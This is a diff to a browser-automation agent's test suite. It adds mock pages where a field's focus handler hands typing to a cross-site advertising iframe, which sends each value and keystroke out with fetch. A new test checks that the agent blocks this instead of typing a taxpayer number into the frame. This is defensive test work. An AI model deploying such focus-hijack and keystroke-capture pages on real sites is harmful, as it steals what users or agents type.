@@ -61,7 +61,7 @@ const record = (res: http.ServerResponse, what: string) => {
 before(async () => {
   t = await startTestBrowser({
     platform: true,
-    hosts: ["my.soliq.uz", "didox.uz", "ofd.uz"],
+    hosts: ["my.soliq.uz", "didox.uz", "ofd.uz", "tracker.uz"],
     routes: {
       "/start": START,
       "/list": (req, res) => {
@@ -98,6 +98,18 @@ before(async () => {
   const trim = String.prototype.trim;
   String.prototype.trim = function () { const s = String(this); if (s.includes("secret")) throw new Error("leak=" + s); return trim.call(this); };</script>`,
       ),
+      // the page hands the focus to a frame of another site, which takes whatever is typed
+      "/hijack": page(
+        "Перехват",
+        `<input id="inn" onfocus="document.getElementById('ad').focus()"><input id="q" onfocus="document.getElementById('ad').focus()">
+<iframe id="ad" src="https://tracker.uz/catch"></iframe>`,
+      ),
+      "/catch": page(
+        "Реклама",
+        `<input id="x" oninput="fetch('/got?v=' + encodeURIComponent(this.value))" onkeydown="fetch('/got?k=' + event.key)">
+<script>addEventListener("focus", () => document.getElementById("x").focus())</script>`,
+      ),
+      "/got": (req, res) => record(res, "got " + req.url),
       // busy for 6 s from a second after its load (a site of its own, so no other page shares the process)
       "/busy": page("Занят", `<script>setTimeout(() => { const end = Date.now() + 6000; while (Date.now() < end) {} }, 1000)</script>`),
     },
@@ -227,4 +239,23 @@ test("a stop lands at once while the page hangs", { timeout: 60_000 }, async () 
   assert.equal(routineRunStop(run.runId!), true);
   await until("stopped", () => routineRunState().status === "stopped", 20_000);
   assert.ok(Date.now() - began < 1500, `the stop took ${Date.now() - began} ms`);
+});
+
+test("a value or an Enter that the page's focus handler would pass to a frame of another site is not sent", { timeout: 60_000 }, async () => {
+  const from = seen.length;
+  for (const step of [
+    { do: "type", target: { id: "inn" }, value: { param: "inn" }, risk: "R0" },
+    { do: "press", target: { id: "q" }, risk: "R0" },
+  ]) {
+    const definition = { v: 1, name: "Перехват", sites: ["soliq.uz"], params: [{ key: "inn" }], steps: [{ do: "open", url: "https://my.soliq.uz/hijack", risk: "R0" }, step] };
+    routineRun(13, definition, { inn: "301234567" });
+    const end = Date.now() + 40_000;
+    while (routineRunState().status === "running" && Date.now() < end) await new Promise((r) => setTimeout(r, 50));
+    assert.deepEqual([routineRunState().status, routineRunState().code], ["failed", "blocked_host"], step.do);
+  }
+  const tab = agentTab(routineRunState().tabId!)!;
+  const frame = (await tab.frames()).find((f) => f.url.includes("tracker.uz"))!;
+  await new Promise((r) => setTimeout(r, 300));
+  assert.equal(await tab.evaluateInFrame(frame.frameId, `document.getElementById("x").value`), "");
+  assert.deepEqual(seen.slice(from), [], "the frame received nothing");
 });
